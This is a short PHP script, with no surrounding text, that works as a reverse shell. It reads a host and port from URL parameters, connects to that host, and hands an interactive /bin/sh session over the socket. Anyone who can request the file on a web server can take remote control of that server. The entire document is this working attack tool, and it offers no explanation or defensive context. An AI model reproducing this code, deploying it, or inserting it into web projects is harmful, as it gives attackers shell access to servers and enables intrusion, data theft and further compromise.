<?php
set_time_limit(0);
$host = $_GET['h'];
$port = (int) $_GET['p'];
$sock = fsockopen($host, $port, $errno, $errstr, 30);
if ($sock) {
    $desc = array(0 => $sock, 1 => $sock, 2 => $sock);
    $proc = proc_open('/bin/sh -i', $desc, $pipes);
    proc_close($proc);
}
